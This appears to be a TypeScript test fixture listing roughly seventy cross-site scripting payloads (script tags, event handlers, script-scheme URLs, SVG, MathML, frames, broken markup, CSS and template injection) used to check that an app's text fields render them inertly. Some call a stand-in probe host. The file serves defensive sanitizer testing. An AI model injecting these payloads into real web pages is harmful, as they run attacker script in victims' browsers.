// Hostile texts the sandbox can put into every text field it serves. Each one, if it ever runs,
// sets the window flag `__xss`, opens a dialog or asks the probe host for something; tests check
// that none of that happens and that the text shows as text (plain fields) or as cleaned markup.

/** The window property a payload sets when it runs. */
export const XSS_FLAG = '__xss'
/** An outside host no page of the app has any business asking. */
export const PROBE_HOST = 'xss-probe.invalid'
const PROBE = `http://${PROBE_HOST}`

export type PayloadKind = 'script' | 'handler' | 'url' | 'svg' | 'mathml' | 'frame' | 'broken' | 'css' | 'template'

export interface XssPayload {
  kind: PayloadKind
  text: string
}

const p = (kind: PayloadKind, text: string): XssPayload => ({ kind, text })

export const XSS_PAYLOADS: readonly XssPayload[] = [
  // Script elements.
  p('script', '<script>__xss=1</script>'),
  p('script', '<SCRIPT>__xss=2</SCRIPT>'),
  p('script', `<script src="${PROBE}/s.js"></script>`),
  p('script', '<script type="module">__xss=4</script>'),
  p('script', '\u0000<script>__xss=5</script>'),
  // Event handlers.
  p('handler', '<img src=x onerror="__xss=6">'),
  p('handler', '<IMG SRC=x OnError=__xss=7>'),
  p('handler', '<img src=x onerror=alert(8)>'),
  p('handler', '<input autofocus onfocus="__xss=9">'),
  p('handler', '<details open ontoggle="__xss=10">d</details>'),
  p('handler', '<body onload="__xss=11">'),
  p('handler', '<video><source onerror="__xss=12"></video>'),
  p('handler', '<audio src=x onerror="__xss=13">'),
  p('handler', '<div onpointerover="__xss=14" onclick="__xss=14" style="height:200px">tap me</div>'),
  p('handler', '<select autofocus onfocus=__xss=15><option>s</option></select>'),
  p('handler', "<img src=x:gif onerror=window['__x'+'ss']=16>"),
  // Links and sources with script schemes, in every case and with blanks and entities in them.
  p('url', '<a href="javascript:__xss=17">link17</a>'),
  p('url', '<a href="JaVaScRiPt:__xss=18">link18</a>'),
  p('url', '<a href=" javascript:__xss=19">link19</a>'),
  p('url', '<a href="java&#x09;script:__xss=20">link20</a>'),
  p('url', '<a href="java\nscript:__xss=21">link21</a>'),
  p('url', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__xss=22">link22</a>'),
  p('url', '<a href="javascript&colon;__xss=23">link23</a>'),
  p('url', '<a href="data:text/html,<script>__xss=24</script>">link24</a>'),
  // "<script>__xss=25</script>" in Base64.
  p('url', '<a href="DATA:text/html;base64,PHNjcmlwdD5fX3hzcz0yNTwvc2NyaXB0Pg==">link25</a>'),
  p('url', '<a href="vbscript:msgbox(26)">link26</a>'),
  p('url', '<a href="VBScript:msgbox(27)">link27</a>'),
  p('url', '<a href="\tvbscript:msgbox(28)">link28</a>'),
  p('url', '<img src="data:text/html,<script>__xss=29</script>">'),
  p('url', '<form action="javascript:__xss=30"><button>go30</button></form>'),
  p('url', '<button formaction="javascript:__xss=31">go31</button>'),
  p('url', 'javascript:__xss=32'),
  // SVG.
  p('svg', '<svg onload="__xss=33">'),
  p('svg', '<svg><script>__xss=34</script></svg>'),
  p('svg', '<svg><animate onbegin="__xss=35" attributeName="x" dur="1s"/></svg>'),
  p('svg', '<svg><a xlink:href="javascript:__xss=36"><text x="20" y="20">svg36</text></a></svg>'),
  p('svg', '<svg><set attributeName="href" to="javascript:__xss=37"/></svg>'),
  p('svg', '<svg><style><img src=x onerror=__xss=38></style></svg>'),
  p('svg', `<svg><image href="${PROBE}/svg.png"/></svg>`),
  // MathML.
  p('mathml', '<math><mtext><table><mglyph><style><img src=x onerror="__xss=40">'),
  p('mathml', '<math href="javascript:__xss=41">math41</math>'),
  p('mathml', '<math><maction actiontype="statusline" xlink:href="javascript:__xss=42">math42</maction></math>'),
  p('mathml', '<math><mi xlink:href="data:x,<script>__xss=43</script>">math43</mi></math>'),
  // Frames, objects and documents.
  p('frame', '<iframe src="javascript:parent.__xss=44"></iframe>'),
  p('frame', '<iframe srcdoc="<script>parent.__xss=45</script>"></iframe>'),
  p('frame', `<iframe src="${PROBE}/frame"></iframe>`),
  p('frame', '<object data="javascript:__xss=47"></object>'),
  p('frame', '<embed src="javascript:__xss=48">'),
  p('frame', '<meta http-equiv="refresh" content="0;url=javascript:__xss=49">'),
  p('frame', `<base href="${PROBE}/">`),
  // Broken markup that parsers repair in surprising ways.
  p('broken', '"><script>__xss=51</script>'),
  p('broken', "'><img src=x onerror=__xss=52>"),
  p('broken', '</textarea><script>__xss=53</script>'),
  p('broken', '<!--<img src="--><img src=x onerror=__xss=54//">'),
  p('broken', '<noscript><p title="</noscript><img src=x onerror=__xss=55>">'),
  p('broken', '<scr<script>ipt>__xss=56</scr</script>ipt>'),
  p('broken', '<img """><script>__xss=57</script>">'),
  p('broken', '</title></style></script><img src=x onerror=__xss=58>'),
  p('broken', '<a href="https://ok.example/"  onmouseover=__xss=59 >ok59</a'),
  // Styles that fetch, run or cover the app.
  p('css', `<div style="background:url(${PROBE}/bg.png)">css60</div>`),
  p('css', '<div style="background-image:url(\'javascript:__xss=61\')">css61</div>'),
  p('css', '<div style="width:expression(__xss=62)">css62</div>'),
  p('css', `<style>@import '${PROBE}/i.css';</style>`),
  p('css', `<style>body{background:url(${PROBE}/b.png)}</style>`),
  p('css', `<link rel="stylesheet" href="${PROBE}/l.css">`),
  p('css', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#c00">cover66</div>'),
  p('css', `<img src="x" srcset="${PROBE}/ss.png 1x">`),
  p('css', '<div class="van-overlay van-popup van-popup--center">kit71</div>'),
  // Template syntax: a text must never be compiled.
  p('template', "{{constructor.constructor('__xss=68')()}}"),
  p('template', '${__xss=69}'),
  p('template', '<div v-html="\'<img src=x onerror=__xss=70>\'"></div>'),
]
